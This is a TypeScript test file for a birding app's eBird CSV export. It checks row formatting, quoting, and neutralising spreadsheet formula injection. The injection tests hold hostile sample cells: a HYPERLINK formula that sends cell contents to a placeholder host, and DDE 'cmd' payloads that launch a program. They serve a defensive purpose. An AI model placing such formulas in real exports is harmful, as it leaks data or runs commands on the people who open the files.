import { csvCell } from '../../app/csvCell';
import { DataItem } from '../../app/DataItem';
import { EBIRD_COLUMNS, ebirdCsv } from '../../app/ebirdCsv';
import { NotesData } from '../../app/NotesData';

function species(dataName: string, name: string, scientificName: string): DataItem {
  return DataItem.fromJson({
    letter: name[0],
    dataName,
    name,
    scientificName,
    familyName: 'Family',
    ebirdRef: 'ref',
    sounds: [],
    images: [],
  });
}

const catalogue = [
  species('Black_Phoebe', 'Black Phoebe', 'Sayornis nigricans'),
  species('Dark-eyed_Junco', 'Dark-eyed Junco', 'Junco hyemalis oreganus'),
];

const note = (fields: Partial<Record<keyof NotesData, string | null>>) =>
  new NotesData({
    id: 'x_1',
    species: 'Black_Phoebe',
    dateTime: '2026-05-02 03:04:05',
    lastUpdated: '1',
    ...fields,
  });

test('every note as one row in the extended record format, byte for byte', () => {
  const csv = ebirdCsv(
    [
      note({ notes: 'on the wire', location: 'Creek', number: '2' }),
      note({
        notes: 'calling "fee-bee",\nthen flew\r\noff',
        location: 'Mill Creek, north bank',
        number: '',
        dateTime: '2026-12-20 12:00:00',
      }),
      note({
        species: 'Dark-eyed_Junco',
        notes: null,
        location: null,
        number: null,
        dateTime: null,
      }),
      note({ notes: 'a flock', location: 'Bay', number: ' 5-6 ' }),
    ],
    catalogue,
  );
  expect(csv).toBe(
    'Black Phoebe,Sayornis,nigricans,2,on the wire,Creek,,,05/02/2026,,,,Incidental,,,,,,\r\n' +
      'Black Phoebe,Sayornis,nigricans,X,"calling ""fee-bee"", then flew off",' +
      '"Mill Creek, north bank",,,12/20/2026,,,,Incidental,,,,,,\r\n' +
      'Dark-eyed Junco,Junco,hyemalis oreganus,X,,,,,,,,,Incidental,,,,,,\r\n' +
      'Black Phoebe,Sayornis,nigricans,X,Count: 5-6. a flock,Bay,,,05/02/2026,,,,Incidental,,,,,,\r\n',
  );
  for (const row of csv.split('\r\n').slice(0, -1)) {
    expect(row.replace(/"[^"]*(""[^"]*)*"/g, '').split(',')).toHaveLength(EBIRD_COLUMNS.length);
  }
});

test('a note of a species the catalogue no longer has keeps its row, names left empty', () => {
  expect(ebirdCsv([note({ species: 'Gone_Bird', number: '1' })], catalogue)).toBe(
    ',,,1,,,,,05/02/2026,,,,Incidental,,,,,,\r\n',
  );
});

test('no notes, no rows', () => {
  expect(ebirdCsv([], catalogue)).toBe('');
});

describe('a cell a spreadsheet would run as a formula opens as text', () => {
  test.each([
    [
      '=HYPERLINK("http://x.test/?q="&A1,"Open")',
      '"\'=HYPERLINK(""http://x.test/?q=""&A1,""Open"")"',
    ],
    ['=1+2', "'=1+2"],
    ['+1', "'+1"],
    ['-2', "'-2"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', '"\'\r=1+1"'],
    ['\t', "'\t"],
    ['  =1+1', "'  =1+1"],
    [' +1', "' +1"],
    ['\u00a0-2', "'\u00a0-2"],
    ['  @A1', "'  @A1"],
    ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
    ["-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"],
    ['=A1,B1', '"\'=A1,B1"'],
    ['@"x"', '"\'@""x"""'],
  ])('%j is written %j', (text, cell) => {
    expect(csvCell(text)).toBe(cell);
  });

  test.each([
    ['Mill Creek', 'Mill Creek'],
    ['5-6', '5-6'],
    ['birder@example.test', 'birder@example.test'],
    ['1+1', '1+1'],
    ["'=1", "'=1"],
    ['', ''],
  ])('%j stays %j', (text, cell) => {
    expect(csvCell(text)).toBe(cell);
  });

  test('in a note: the location, the comment and a count typed as a formula', () => {
    const csv = ebirdCsv(
      [note({ location: '=HYPERLINK("http://x.test","y")', notes: '@SUM(1)', number: '=1+2' })],
      catalogue,
    );
    expect(csv).toBe(
      'Black Phoebe,Sayornis,nigricans,X,Count: =1+2. @SUM(1),' +
        '"\'=HYPERLINK(""http://x.test"",""y"")",,,05/02/2026,,,,Incidental,,,,,,\r\n',
    );
    const hostile = ebirdCsv([note({ notes: '-2 seen', number: '4' })], catalogue);
    expect(hostile).toContain(",4,'-2 seen,");
  });
});
